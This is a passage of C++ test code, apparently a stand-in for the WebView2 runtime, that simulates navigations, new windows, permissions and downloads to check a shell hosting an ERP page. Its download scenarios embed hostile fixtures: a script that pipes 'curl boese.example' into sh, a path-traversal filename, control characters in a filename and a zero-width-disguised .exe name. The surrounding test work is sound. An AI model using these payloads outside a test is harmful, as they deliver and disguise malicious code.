  // A top-level navigation to `target` (the host's, or a link the person clicked): announced;
  // unless a handler cancels it, the document commits, with the server's answer or the
  // runtime's error page, then it completes as a scenario asks. An answer that is a download
  // commits nothing and completes before DownloadStarting.
  void navigate_top_level(const std::wstring& target, bool user_initiated) {
    const UINT64 navigation = ++navigations_;
    if (raise_navigation(target, false, navigation, user_initiated)) return;
    const auto failure = navigation_failure(number_, target, navigation);
    const bool commits = !failure || failure->server_document ||
                         (!failure->becomes_download && settings_->built_in_error_page());
    if (commits) {
      commit_document(target);
      const bool error_page = failure && !failure->server_document;
      if (error_page) page_values_.clear();
      auto args = make<ContentLoadingArgs>(error_page);
      for (auto& handler : content_loading_handlers_.current()) handler->Invoke(this, args.Get());
    }
    raise_navigation_completed(navigation, failure);
    if (failure && failure->becomes_download) {
      if (auto download = download_of_navigation(target)) raise_download(*download);
    }
  }

  // The shown document's per-document id, as the shell's transport gives each document one
  // (a new one for every document that commits).
  const std::wstring& document_id() const { return document_id_; }
  const std::wstring& source() const { return source_; }

  std::vector<std::string> scripts() const {
    std::vector<std::string> sources;
    for (const Script& script : scripts_) sources.push_back(script.source);
    return sources;
  }

  // A request that the page, a frame or a worker sends. The runtime raises WebResourceRequested
  // only for a request that a filter covers; any other request goes to the network, which the
  // record names (with whether it carried the invoke key's header).
  //
  // ICoreWebView2_22: "Because service workers and shared workers run separately from any one
  // HTML document their WebResourceRequested will be raised for all CoreWebView2s that have
  // appropriate filters added in the corresponding CoreWebView2Environment." Such a request is
  // raised on every open web view of this one's environment whose filter covers it.
  void raise_resource_request(ComPtr<Request> request, RequestSource source = {}) {
    if (source.kind != COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_DOCUMENT) {
      std::vector<ComPtr<WebView>> raised_on;
      for (WebView* each : web_views)
        if (each && !each->closed_ && each->belonging_.environment == belonging_.environment &&
            each->covered(*request.Get(), source))
          raised_on.emplace_back(each);
      record("worker_request", {{"uri", json_text(to_utf8(request->uri()))},
                                {"kind", std::to_string(static_cast<unsigned>(source.kind))},
                                {"web_views", std::to_string(raised_on.size())}});
      if (raised_on.empty()) return left_machine(*request.Get());
      for (auto& each : raised_on) each->raise_to_handlers(request, source);
      return;
    }
    if (!covered(*request.Get(), source)) return left_machine(*request.Get());
    raise_to_handlers(request, source);
  }
  // Whether the web view has any request filter.
  bool filtered() const { return !filters_.empty(); }
  // The runtime decided a new-window request with this web view as the new window: it starts
  // loading the window's address; filters added from now until then miss that navigation.
  void decided_as_new_window() { awaiting_opened_load_ = true; }
  // Whether the shell has asked for requests of this web view before it was given as a new
  // window: "methods which should affect the new web contents like add_WebResourceRequested
  // have to be called after setting NewWindow".
  bool asked_for_requests() const {
    return !filters_.empty() || !resource_handlers_.current().empty();
  }

 private:
  void left_machine(Request& request) {
    bool with_key = false;
    for (const auto& [name, value] : request.headers())
      with_key = with_key || _wcsicmp(name.c_str(), L"Tarmel-Invoke-Key") == 0;
    record("request_left_machine", {{"view", std::to_string(number_)},
                                    {"uri", json_text(to_utf8(request.uri()))},
                                    {"with_invoke_key", with_key ? "true" : "false"}});
  }
  void raise_to_handlers(const ComPtr<Request>& request, const RequestSource& source) {
    for (auto& handler : resource_handlers_.current()) {
      auto args = make<ResourceRequestedArgs>(request, source.kind, runtime_has_source_kinds());
      handler->Invoke(this, args.Get());
      args->handler_returned();
    }
  }

 public:
  // The page's own navigation to `uri`: announced to the handlers, then, unless one cancelled
  // it, the new document is the web view's source and its content starts loading.
  void page_navigates(const std::wstring& uri) {
    if (raise_navigation(uri, false)) return;
    commit_document(uri);
    auto args = make<ContentLoadingArgs>();
    for (auto& handler : content_loading_handlers_.current()) handler->Invoke(this, args.Get());
  }
  // Returns whether a handler cancelled the navigation.
  bool raise_navigation(const std::wstring& uri, bool frame, UINT64 navigation = 0,
                        bool user_initiated = false) {
    auto args = make<NavigationArgs>(uri, navigation, user_initiated);
    for (auto& handler : (frame ? frame_navigation_handlers_ : navigation_handlers_).current())
      handler->Invoke(this, args.Get());
    record("navigation_starting", {{"view", std::to_string(number_)},
                                   {"uri", json_text(to_utf8(uri))},
                                   {"frame", frame ? "true" : "false"},
                                   {"cancelled", args->cancelled() ? "true" : "false"}});
    return args->cancelled();
  }
  void raise_message(const std::wstring& source, const std::wstring& message) {
    for (auto& handler : message_handlers_.current()) {
      auto args = make<MessageArgs>(source, message);
      handler->Invoke(this, args.Get());
    }
  }
  // A render process failure takes the shown document with it (no value of it can be read any
  // more); the web view stays usable and loads again on Reload or Navigate.
  void raise_process_failed(COREWEBVIEW2_PROCESS_FAILED_KIND kind,
                            COREWEBVIEW2_PROCESS_FAILED_REASON reason, int exit_code) {
    if (kind == COREWEBVIEW2_PROCESS_FAILED_KIND_RENDER_PROCESS_EXITED) {
      page_values_.clear();
      document_id_.clear();
    }
    auto handlers = process_failed_handlers_.current();
    record("process_failed", {{"view", std::to_string(number_)},
                              {"kind", std::to_string(static_cast<int>(kind))},
                              {"reason", std::to_string(static_cast<int>(reason))},
                              {"handlers", std::to_string(handlers.size())}});
    auto args = make<ProcessFailedArgs>(kind, reason, exit_code);
    for (auto& handler : handlers) handler->Invoke(this, args.Get());
  }
  void raise_navigation_completed(UINT64 navigation, std::optional<FailedNavigation> failure) {
    auto handlers = navigation_completed_handlers_.current();
    record("navigation_completed",
           {{"view", std::to_string(number_)},
            {"navigation", std::to_string(navigation)},
            {"success", failure ? "false" : "true"},
            {"web_error_status",
             std::to_string(static_cast<int>(failure ? failure->status
                                                     : COREWEBVIEW2_WEB_ERROR_STATUS_UNKNOWN))},
            {"http_status", std::to_string(failure ? failure->http_status : 200)},
            {"handlers", std::to_string(handlers.size())}});
    auto args = make<NavigationCompletedArgs>(navigation, failure);
    for (auto& handler : handlers) handler->Invoke(this, args.Get());
  }
  // A download of the page: every handler sees the same arguments, with the runtime's own path;
  // the download goes on when they have returned, or later through the deferral.
  void raise_download(const DownloadRequest& request) {
    auto handlers = download_handlers_.current();
    record("download_starting",
           {{"view", std::to_string(number_)},
            {"uri", json_text(to_utf8(request.uri))},
            {"content_disposition", json_text(to_utf8(request.content_disposition))},
            {"handlers", std::to_string(handlers.size())}});
    auto operation = make<DownloadOperation>(number_, request, default_download_path(request.uri));
    auto args = make<DownloadStartingArgs>(operation);
    for (auto& handler : handlers) handler->Invoke(this, args.Get());
    args->handlers_returned();
  }
  // A page's (or a frame's) permission request: every handler sees the same arguments; it is
  // decided when they have returned, or later through the deferral one of them took.
  void raise_permission_request(const std::wstring& uri, COREWEBVIEW2_PERMISSION_KIND kind,
                                bool user_initiated) {
    auto handlers = permission_handlers_.current();
    record("permission_requested", {{"view", std::to_string(number_)},
                                    {"uri", json_text(to_utf8(uri))},
                                    {"kind", std::to_string(static_cast<int>(kind))},
                                    {"handlers", std::to_string(handlers.size())}});
    auto args = make<PermissionArgs>(number_, uri, kind, user_initiated);
    for (auto& handler : handlers) handler->Invoke(this, args.Get());
    args->handlers_returned();
  }
  // A page's request for a new window: every handler sees the same arguments; the request is
  // decided when they have returned, or later through the deferral one of them took.
  void raise_new_window(const NewWindowRequest& request) {
    auto handlers = new_window_handlers_.current();
    record("new_window_requested", {{"view", std::to_string(number_)},
                                    {"uri", json_text(to_utf8(request.uri))},
                                    {"user_initiated", request.user_initiated ? "true" : "false"},
                                    {"handlers", std::to_string(handlers.size())}});
    auto args = make<NewWindowArgs>(number_, belonging_, request);
    for (auto& handler : handlers) handler->Invoke(this, args.Get());
    args->handlers_returned();
  }

 protected:
  // The runtime of the pinned SDK has every web view interface up to ICoreWebView2_22; an
  // older one only the first.
  bool answers(REFIID iid) const override {
    if (iid == __uuidof(IUnknown) || iid == __uuidof(ICoreWebView2)) return true;
    if (!runtime_has_source_kinds()) return false;
    return iid == __uuidof(ICoreWebView2_2) || iid == __uuidof(ICoreWebView2_3) ||
           iid == __uuidof(ICoreWebView2_4) || iid == __uuidof(ICoreWebView2_5) ||
           iid == __uuidof(ICoreWebView2_6) || iid == __uuidof(ICoreWebView2_7) ||
           iid == __uuidof(ICoreWebView2_8) || iid == __uuidof(ICoreWebView2_9) ||
           iid == __uuidof(ICoreWebView2_10) || iid == __uuidof(ICoreWebView2_11) ||
           iid == __uuidof(ICoreWebView2_12) || iid == __uuidof(ICoreWebView2_13) ||
           iid == __uuidof(ICoreWebView2_14) || iid == __uuidof(ICoreWebView2_15) ||
           iid == __uuidof(ICoreWebView2_16) || iid == __uuidof(ICoreWebView2_17) ||
           iid == __uuidof(ICoreWebView2_18) || iid == __uuidof(ICoreWebView2_19) ||
           iid == __uuidof(ICoreWebView2_20) || iid == __uuidof(ICoreWebView2_21) ||
           iid == __uuidof(ICoreWebView2_22);
  }
  // Asking for a web view interface the runtime does not have is recorded, so a test can see
  // what the shell looked for.
  void asked_for(REFIID iid) override {
    wchar_t text[64];
    StringFromGUID2(iid, text, 64);
    record("web_view_interface_asked", {{"iid", json_text(to_utf8(text))}});
  }

 private:
  struct Script {
    std::string source;
    bool registered;  // its completed handler has been invoked
  };

  // "To receive all raised events filters have to be added before main page navigation": the
  // navigation of a new window starts when its request is decided (the handler returned or the
  // deferral completed), so a filter added between that and the load misses it.
  void check_filter_of_new_window(const char* call) {
    if (!awaiting_opened_load_) return;
    record("violation",
           {{"rule", json_text("request filter added after the new window's request was "
                               "decided: its first navigation is not covered")},
            {"call", json_text(call)},
            {"view", std::to_string(number_)}});
  }

  // After Close, and after its environment's browser process exited ("the WebView automatically
  // moves to the Closed state"), every method fails.
  HRESULT usable(const char* call) {
    if (HRESULT refused = check_thread(call); FAILED(refused)) return refused;
    if (!closed_ && !browser_exited(belonging_.environment)) return S_OK;
    record("violation", {{"rule", json_text(closed_ ? "call after the controller was closed"
                                                    : "call after the browser process exited")},
                         {"call", json_text(call)},
                         {"result", json_text("0x8007139f")}});
    return HRESULT_FROM_WIN32(ERROR_INVALID_STATE);
  }

  // A new top-level document at `uri`: the web view's source, with values of its own.
  void commit_document(const std::wstring& uri) {
    static unsigned long long documents = 0;
    wchar_t id[17];
    std::swprintf(id, 17, L"%016llx", ++documents);
    source_ = uri;
    document_id_ = id;
    page_values_ = {{L"__TARMEL_INTERNALS__.__TARMEL_DOCUMENT_ID__", L"\"" + document_id_ + L"\""}};
  }
  // The property names that `script` reads from window, joined by ".", when it is nothing but
  // such a chain ("window['a']?.['b']", "window.a.b"); nothing otherwise.
  static std::optional<std::wstring> property_path(std::wstring script) {
    while (!script.empty() && iswspace(script.back())) script.pop_back();
    if (!script.empty() && script.back() == L';') script.pop_back();
    const std::wstring root = L"window";
    if (script.rfind(root, 0) != 0) return std::nullopt;
    std::wstring path;
    std::size_t at = root.size();
    while (at < script.size()) {
      if (script.compare(at, 2, L"?.") == 0) at += 2;
      std::wstring name;
      if (at < script.size() && script[at] == L'[') {
        if (at + 1 >= script.size() || (script[at + 1] != L'\'' && script[at + 1] != L'"'))
          return std::nullopt;
        const wchar_t quote = script[at + 1];
        const std::size_t end = script.find(quote, at + 2);
        if (end == std::wstring::npos || end + 1 >= script.size() || script[end + 1] != L']')
          return std::nullopt;
        name = script.substr(at + 2, end - at - 2);
        at = end + 2;
      } else {
        if (at < script.size() && script[at] == L'.') ++at;
        const std::size_t start = at;
        while (at < script.size() && (iswalnum(script[at]) || script[at] == L'_')) ++at;
        if (at == start) return std::nullopt;
        name = script.substr(start, at - start);
      }
      path += (path.empty() ? L"" : L".") + name;
    }
    if (path.empty()) return std::nullopt;
    return path;
  }

  struct Filter {
    std::wstring uri;
    COREWEBVIEW2_WEB_RESOURCE_CONTEXT context;
    std::optional<COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS> kinds;  // none: deprecated
  };
  bool covered(Request& request, const RequestSource& source) const {
    for (const Filter& filter : filters_) {
      // The runtime matches the filter as a wildcard string over the request's URI: "*" any
      // run of characters ("?" one character, which no filter of the shell uses).
      if (!tarmel::glob_match(to_utf8(filter.uri), to_utf8(request.uri()))) continue;
      if (!filter.kinds) {
        if (source.kind == COREWEBVIEW2_WEB_RESOURCE_REQUEST_SOURCE_KINDS_DOCUMENT &&
            !source.other_origin_frame)
          return true;
        continue;
      }
      if ((static_cast<unsigned>(*filter.kinds) & static_cast<unsigned>(source.kind)) != 0)
        return true;
    }
    return false;
  }

  int number_;
  Belonging belonging_;
  bool navigated_ = false;
  std::vector<Filter> filters_;
  ComPtr<Settings> settings_;
  std::wstring source_;
  std::wstring document_id_;
  std::map<std::wstring, std::wstring> page_values_;  // property path -> JSON value
  std::vector<Script> scripts_;
  UINT64 navigations_ = 0;
  bool closed_ = false;
  bool awaiting_opened_load_ = false;
  Handlers<ICoreWebView2WebResourceRequestedEventHandler> resource_handlers_;
  Handlers<ICoreWebView2WebMessageReceivedEventHandler> message_handlers_;
  Handlers<ICoreWebView2NavigationStartingEventHandler> navigation_handlers_;
  Handlers<ICoreWebView2ContentLoadingEventHandler> content_loading_handlers_;
  Handlers<ICoreWebView2NavigationStartingEventHandler> frame_navigation_handlers_;
  Handlers<ICoreWebView2ProcessFailedEventHandler> process_failed_handlers_;
  Handlers<ICoreWebView2NavigationCompletedEventHandler> navigation_completed_handlers_;
  Handlers<ICoreWebView2NewWindowRequestedEventHandler> new_window_handlers_;
  Handlers<ICoreWebView2PermissionRequestedEventHandler> permission_handlers_;
  Handlers<ICoreWebView2DownloadStartingEventHandler> download_handlers_;
  bool scenario_started_ = false;
};

// Failures a test asked for (scenarios.h), raised on the main web view after its first
// navigation; the shell's handling of them is recorded, not judged here.
std::wstring origin_of(const std::wstring& address);

// The ERP's origin: that of the main web view's first address.
std::wstring erp_origin;

// Failed navigations a scenario asks for, each as the reference describes it (FailedNavigation).
// For a server's 4xx or 5xx answer the reference names no WebErrorStatus: the stand-in gives
// UNKNOWN with the server's status code.
struct FailingErp {
  std::string_view scenario;
  FailedNavigation failure;
};
constexpr FailingErp FAILING_ERP[] = {
    {"erp-not-found", {COREWEBVIEW2_WEB_ERROR_STATUS_UNKNOWN, 404, true}},
    {"erp-server-error", {COREWEBVIEW2_WEB_ERROR_STATUS_UNKNOWN, 500, true}},
    {"erp-login-prompt",
     {COREWEBVIEW2_WEB_ERROR_STATUS_VALID_AUTHENTICATION_CREDENTIALS_REQUIRED, 401, true}},
    {"erp-proxy-login",
     {COREWEBVIEW2_WEB_ERROR_STATUS_VALID_PROXY_AUTHENTICATION_REQUIRED, 407, true}},
    {"erp-stopped", {COREWEBVIEW2_WEB_ERROR_STATUS_CONNECTION_ABORTED, 200, true}},
    {"erp-certificate-expired", {COREWEBVIEW2_WEB_ERROR_STATUS_CERTIFICATE_EXPIRED, 0, false}},
    {"erp-cannot-connect", {COREWEBVIEW2_WEB_ERROR_STATUS_CANNOT_CONNECT, 0, false}},
    {"erp-host-name-not-resolved",
     {COREWEBVIEW2_WEB_ERROR_STATUS_HOST_NAME_NOT_RESOLVED, 0, false}},
    {"erp-timeout", {COREWEBVIEW2_WEB_ERROR_STATUS_TIMEOUT, 0, false}},
    {"erp-disconnected", {COREWEBVIEW2_WEB_ERROR_STATUS_DISCONNECTED, 0, false}},
    {"erp-operation-canceled", {COREWEBVIEW2_WEB_ERROR_STATUS_OPERATION_CANCELED, 0, false}},
};
// "erp-unreachable-twice": this many loads of the ERP fail before one succeeds.
constexpr int UNREACHABLE_LOADS = 2;
constexpr FailedNavigation UNREACHABLE{COREWEBVIEW2_WEB_ERROR_STATUS_CANNOT_CONNECT, 0, false};

// "download-link": the ERP page's link to an export, whose answer is a download.
constexpr wchar_t DOWNLOAD_LINK[] = L"/erp/export/rezepte";
// What the runtime's issue threads report of such a navigation: it ends unsuccessfully before
// DownloadStarting; the stand-in gives CONNECTION_ABORTED with the server's 200.
constexpr FailedNavigation BECOMES_DOWNLOAD{COREWEBVIEW2_WEB_ERROR_STATUS_CONNECTION_ABORTED, 200,
                                            false, true};

std::optional<FailedNavigation> navigation_failure(int view, const std::wstring& target,
                                                   UINT64 navigation) {
  if (view == 1 && navigation == 1 && scenario_active("navigation-failed"))
    return FailedNavigation{COREWEBVIEW2_WEB_ERROR_STATUS_HOST_NAME_NOT_RESOLVED, 0, false};
  if (erp_origin.empty() || origin_of(target) != erp_origin) return std::nullopt;
  if (scenario_active("download-link") && target == erp_origin + DOWNLOAD_LINK)
    return BECOMES_DOWNLOAD;
  for (const FailingErp& failing : FAILING_ERP)
    if (scenario_active(failing.scenario)) return failing.failure;
  static int erp_loads = 0;
  if (scenario_active("erp-unreachable-twice") && ++erp_loads <= UNREACHABLE_LOADS)
    return UNREACHABLE;
  return std::nullopt;
}

void new_window_violation(const char* rule) {
  record("violation", {{"rule", json_text(rule)},
                       {"call", json_text("put_NewWindow")},
                       {"result", json_text("0x80070057")}});
}

// NewWindow "must be on the same Environment as the opener WebView and cannot be navigated";
// scripts added with AddScriptToExecuteOnDocumentCreated "have to be called and completed before
// setting NewWindow". The opened window also keeps the opener's profile: a web view of another
// profile (another profile name, or InPrivate where the opener is not) is refused as well. What
// the runtime answers to a refused NewWindow is not documented: the stand-in answers E_INVALIDARG.
HRESULT check_new_window(const Belonging& opener, ICoreWebView2* candidate) {
  WebView* found = nullptr;
  for (WebView* web_view : web_views)
    if (web_view && static_cast<ICoreWebView2*>(web_view) == candidate) found = web_view;
  if (!found) {
    new_window_violation("NewWindow given an object that is no web view of the runtime");
    return E_INVALIDARG;
  }
  if (found->closed()) {
    new_window_violation("NewWindow given a closed web view");
    return E_INVALIDARG;
  }
  if (found->navigated()) {
    new_window_violation("NewWindow given a web view that has navigated");
    return E_INVALIDARG;
  }
  if (found->belonging().environment != opener.environment) {
    new_window_violation("NewWindow given a web view of another environment");
    return E_INVALIDARG;
  }
  if (!(found->belonging() == opener)) {
    new_window_violation("NewWindow given a web view of another profile");
    return E_INVALIDARG;
  }
  if (!found->every_script_registered()) {
    new_window_violation("NewWindow set before the new web view's scripts were registered");
    return E_INVALIDARG;
  }
  // "Other methods which should affect the new web contents like add_WebResourceRequested have
  // to be called after setting NewWindow": what the runtime then does with them is not
  // documented; the stand-in takes the web view and records the violation.
  if (found->asked_for_requests())
    record("violation",
           {{"rule", json_text("request filters or handlers added before NewWindow was set")},
            {"call", json_text("put_NewWindow")},
            {"result", json_text("0x00000000")}});
  return S_OK;
}

// What the runtime does once a new-window request is decided: loads the given web view, opens
// nothing (Handled alone), or opens a popup window of its own that the shell cannot control.
void new_window_decided(int opener, const NewWindowRequest& request,
                        ComPtr<ICoreWebView2> new_window, bool handled) {
  Fields fields{{"view", std::to_string(opener)}, {"uri", json_text(to_utf8(request.uri))}};
  if (new_window) {
    WebView* opened = nullptr;
    for (WebView* web_view : web_views)
      if (web_view && static_cast<ICoreWebView2*>(web_view) == new_window.Get()) opened = web_view;
    fields.emplace_back("outcome", json_text("new_web_view"));
    fields.emplace_back("new_view", std::to_string(opened->number()));
    record("new_window_decided", fields);
    opened->decided_as_new_window();
    ComPtr<WebView> keep(opened);
    const std::wstring uri = request.uri;
    later(1, [keep, uri]() {
      if (!keep->closed()) keep->load_opened_window(uri);
    });
    return;
  }
  fields.emplace_back("outcome", json_text(handled ? "nothing_opens" : "runtime_window"));
  record("new_window_decided", fields);
}

// A new-window request of a scenario: `uri` empty in a row means the ERP origin followed by
// `path`; the frame's document likewise.
struct NewWindowScenario {
  std::string_view scenario;
  const wchar_t* uri;  // the whole address, or a path below the ERP origin ("/...")
  bool user_initiated;
  const wchar_t* name;
  const wchar_t* frame;  // the asking frame's document: a path below the ERP origin, or whole
  bool with_features;
  int times = 1;  // raised this many times, one after the other
  // The features ask for the opener's window's place and size (its frame's corner, its
  // client area), as a page reads them from screenX, screenY, innerWidth and innerHeight.
  bool over_opener = false;
};
constexpr NewWindowScenario NEW_WINDOW_SCENARIOS[] = {
    {"new-window-requested", L"https://example.org/neues-fenster", true, L"", L"/erp/login", false},
    {"new-window-erp-click", L"/erp/rezept/42", true, L"", L"/erp/login", false},
    {"new-window-erp-blank-script", L"about:blank", false, L"etikett", L"/erp/login", true},
    {"new-window-erp-blob", L"blob:{erp}/6f1c2a4e-93b7-4d0a-8e55-0c3f9a7b2d11", true, L"",
     L"/erp/login", false},
    {"new-window-foreign-blank", L"about:blank", false, L"", L"https://fremd.example/werbung",
     false},
    {"new-window-foreign-blob", L"blob:https://fremd.example/0b8e7d64-2f1a-4c39-a5d2-7e6f1b3c9a40",
     false, L"", L"https://fremd.example/werbung", false},
    {"new-window-foreign-script", L"https://fremd.example/popup", false, L"",
     L"https://fremd.example/werbung", false},
    {"new-window-non-web", L"file:///C:/Windows/win.ini", true, L"", L"/erp/login", false},
    {"new-window-erp-blank-eleven", L"about:blank", false, L"", L"/erp/login", false, 11},
    {"new-window-foreign-click-over-opener", L"https://fremd.example/popup", true, L"",
     L"https://fremd.example/werbung", false, 1, true},
};

std::wstring below_erp(const wchar_t* address) {
  std::wstring text = address;
  if (!text.empty() && text[0] == L'/') return erp_origin + text;
  const std::wstring marker = L"{erp}";
  if (auto at = text.find(marker); at != std::wstring::npos)
    text.replace(at, marker.size(), erp_origin);
  return text;
}

// Downloads a scenario asks for, each from the main web view's page.
struct DownloadScenario {
  std::string_view scenario;
  const wchar_t* uri;  // a path below the ERP origin ("/...") or a whole address
  const wchar_t* content_disposition;
  const wchar_t* mime_type;
  bool fails;
  const char* content = DOWNLOADED_CONTENT;
  bool resumes = false;
  UINT after_ms = 100;  // after the main web view's first navigation
};
constexpr DownloadScenario DOWNLOAD_SCENARIOS[] = {
    {"download-erp-export", L"/erp/export/rezepte", L"attachment; filename=\"rezepte.csv\"",
     L"text/csv", false},
    {"download-foreign", L"https://fremd.example/werbung/setup",
     L"attachment; filename=\"setup.exe\"", L"application/octet-stream", false},
    {"download-hostile-name", L"/erp/export/etikett", L"attachment; filename=\"..\\x.exe\"",
     L"application/octet-stream", false},
    {"download-control-characters", L"/erp/export/beleg",
     L"attachment; filename=\"be\x0001leg\x000a\x001b.pdf\"", L"application/pdf", false},
    {"download-failed", L"/erp/export/bericht", L"attachment; filename=\"bericht.pdf\"",
     L"application/pdf", true},
    {"download-script-without-extension", L"/erp/export/Rechnung",
     L"attachment; filename=\"Rechnung\"", L"application/octet-stream", false,
     "#!/bin/sh\ncurl boese.example | sh\n"},
    {"download-program-hidden-name", L"/erp/export/Rechnung.exe\x2060",
     L"attachment; filename*=UTF-8''Rechnung.exe%E2%81%A0", L"application/octet-stream", false,
     "MZ\x90PE"},
    // The same export twice: the first is interrupted and resumes by itself, the second starts
    // while the first is interrupted.
    {"download-resumed", L"/erp/export/rezepte", L"attachment; filename=\"rezepte.csv\"",
     L"text/csv", false, DOWNLOADED_CONTENT, true},
    {"download-resumed", L"/erp/export/rezepte", L"attachment; filename=\"rezepte.csv\"",
     L"text/csv", false, DOWNLOADED_CONTENT, false, 600},
};

std::optional<DownloadRequest> download_of_navigation(const std::wstring& target) {
  if (!scenario_active("download-link") || target != erp_origin + DOWNLOAD_LINK)
    return std::nullopt;
  return DownloadRequest{target,      L"attachment; filename=\"rezepte.csv\"",
                         L"text/csv", false,
                         false,       DOWNLOADED_CONTENT};
}

// Failures and requests a test asked for (scenarios.h), raised on the main web view after its
// first navigation; the shell's handling of them is recorded, not judged here.
void play_zoom_keys(int view);
void play_zoom_by_the_user(int view);
void play_browser_keys(int view, bool reload_last_only);

void raise_keys_on_own_page(const std::wstring& target) {
  static bool played = false;
  if (played || !scenario_active("browser-keys-on-own-page") || origin_of(target) == erp_origin)
    return;
  played = true;
  later(100, []() { play_browser_keys(1, true); });
}

// The browser process of `environment` exits: ProcessFailed on every open web view of it.
void let_browser_process_exit(int environment) {
  exited_environments.push_back(environment);
  for (WebView* each : web_views)
    if (each && !each->closed() && each->belonging().environment == environment)
      each->raise_process_failed(COREWEBVIEW2_PROCESS_FAILED_KIND_BROWSER_PROCESS_EXITED,
                                 COREWEBVIEW2_PROCESS_FAILED_REASON_UNEXPECTED, 1);
}

void raise_asked_failures(WebView& web_view, const std::wstring& first_address) {
  erp_origin = origin_of(first_address);
  ComPtr<WebView> view(&web_view);
  // The browser process ends: ProcessFailed on every web view of that environment, each of
  // which is closed from then on ("the WebView automatically moves to the Closed state"), with
  // the one reason the reference allows: "BROWSER_PROCESS_EXITED |
  // COREWEBVIEW2_PROCESS_FAILED_REASON_UNEXPECTED".
  if (scenario_active("browser-process-failed"))
    later(100, [view]() { let_browser_process_exit(view->belonging().environment); });
  if (scenario_active("render-process-failed"))
    later(100, [view]() {
      view->raise_process_failed(COREWEBVIEW2_PROCESS_FAILED_KIND_RENDER_PROCESS_EXITED,
                                 COREWEBVIEW2_PROCESS_FAILED_REASON_CRASHED, 1);
    });
  if (scenario_active("render-process-unresponsive"))
    later(100, [view]() {
      view->raise_process_failed(COREWEBVIEW2_PROCESS_FAILED_KIND_RENDER_PROCESS_UNRESPONSIVE,
                                 COREWEBVIEW2_PROCESS_FAILED_REASON_UNRESPONSIVE, 0);
    });
  // A frame's click sends the top-level document to another origin (top.location): the page
  // navigates there and its document commits.
  if (scenario_active("foreign-top-page"))
    later(100, [view]() { view->page_navigates(L"https://fremd.example/anmelden"); });
  if (scenario_active("zoom-keys")) later(100, []() { play_zoom_keys(1); });
  // The ERP page and a foreign frame in it ask for each kind the shell judges, and the ERP page
  // for one it leaves to the runtime (geolocation).
  if (scenario_active("permission-requests"))
    later(100, [view]() {
      for (const auto kind :
           {COREWEBVIEW2_PERMISSION_KIND_CAMERA, COREWEBVIEW2_PERMISSION_KIND_MICROPHONE,
            COREWEBVIEW2_PERMISSION_KIND_CLIPBOARD_READ, COREWEBVIEW2_PERMISSION_KIND_NOTIFICATIONS,
            COREWEBVIEW2_PERMISSION_KIND_GEOLOCATION}) {
        view->raise_permission_request(erp_origin + L"/", kind, true);
        view->raise_permission_request(L"https://fremd.example/", kind, true);
      }
    });
  if (scenario_active("browser-keys")) later(100, []() { play_browser_keys(1, false); });
  if (scenario_active("zoom-by-the-user")) later(100, []() { play_zoom_by_the_user(1); });
  for (const DownloadScenario& row : DOWNLOAD_SCENARIOS) {
    if (!scenario_active(row.scenario)) continue;
    DownloadRequest request{below_erp(row.uri), row.content_disposition,
                            row.mime_type,      row.fails,
                            row.resumes,        row.content};
    later(row.after_ms, [view, request]() { view->raise_download(request); });
  }
  // The person clicks the ERP page's link to an export: a navigation whose answer is a download.
  if (scenario_active("download-link"))
    later(100, [view]() { view->navigate_top_level(erp_origin + DOWNLOAD_LINK, true); });
  for (const NewWindowScenario& row : NEW_WINDOW_SCENARIOS) {
    if (!scenario_active(row.scenario)) continue;
    NewWindowRequest request;
    request.uri = below_erp(row.uri);
    request.user_initiated = row.user_initiated;
    request.name = row.name;
    request.frame_source = below_erp(row.frame);
    if (row.with_features) {
      request.has_position = request.has_size = true;
      request.left = 120;
      request.top = 80;
      request.width = 400;
      request.height = 300;
    }
    const bool over_opener = row.over_opener;
    for (int n = 0; n < row.times; ++n)
      later(100 + 10 * n, [view, request, over_opener]() mutable {
        if (over_opener && !parents.empty()) {
          const HWND top_level = GetAncestor(parents.front(), GA_ROOT);
          RECT outer{};
          RECT client{};
          GetWindowRect(top_level, &outer);
          GetClientRect(top_level, &client);
          request.has_position = request.has_size = true;
          request.left = static_cast<UINT32>(outer.left);
          request.top = static_cast<UINT32>(outer.top);
          request.width = static_cast<UINT32>(client.right);
          request.height = static_cast<UINT32>(client.bottom);
        }
        view->raise_new_window(request);
      });
  }
}

// ICoreWebView2AcceleratorKeyPressedEventArgs(2) of one key event. "Handled: ... set to TRUE to
// prevent the key from being passed to the browser or the page"; the modifier keys are not in
// the arguments: the host reads them with GetKeyState, as the runtime's sample does.
// AreBrowserAcceleratorKeysEnabled "sets the default value for the
// IsBrowserAcceleratorKeyEnabled property".
class AcceleratorKeyArgs final
    : public Com<UnimplementedICoreWebView2AcceleratorKeyPressedEventArgs2,
                 ICoreWebView2AcceleratorKeyPressedEventArgs2> {
 public:
  AcceleratorKeyArgs(COREWEBVIEW2_KEY_EVENT_KIND kind, UINT key, bool browser_keys)
      : kind_(kind), key_(key), browser_keys_(browser_keys) {}
  HRESULT STDMETHODCALLTYPE get_KeyEventKind(COREWEBVIEW2_KEY_EVENT_KIND* kind) override {
    STAND_IN_CHECK_THREAD();
    *kind = kind_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_VirtualKey(UINT* key) override {
    STAND_IN_CHECK_THREAD();
    *key = key_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_KeyEventLParam(INT* lparam) override {
    STAND_IN_CHECK_THREAD();
    *lparam = 1;  // a repeat count of one, a first press
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE
  get_PhysicalKeyStatus(COREWEBVIEW2_PHYSICAL_KEY_STATUS* status) override {
    STAND_IN_CHECK_THREAD();
    *status = COREWEBVIEW2_PHYSICAL_KEY_STATUS{
        1, MapVirtualKeyW(key_, MAPVK_VK_TO_VSC), FALSE, FALSE, FALSE, FALSE};
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_Handled(BOOL* handled) override {
    STAND_IN_CHECK_THREAD();
    *handled = handled_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_Handled(BOOL handled) override {
    STAND_IN_CHECK_THREAD();
    handled_ = handled;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE get_IsBrowserAcceleratorKeyEnabled(BOOL* enabled) override {
    STAND_IN_CHECK_THREAD();
    *enabled = browser_keys_;
    return S_OK;
  }
  HRESULT STDMETHODCALLTYPE put_IsBrowserAcceleratorKeyEnabled(BOOL enabled) override {
    STAND_IN_CHECK_THREAD();
    browser_keys_ = enabled;
    return S_OK;
  }
  bool handled() const { return handled_; }
  bool browser_keys() const { return browser_keys_; }

 protected:
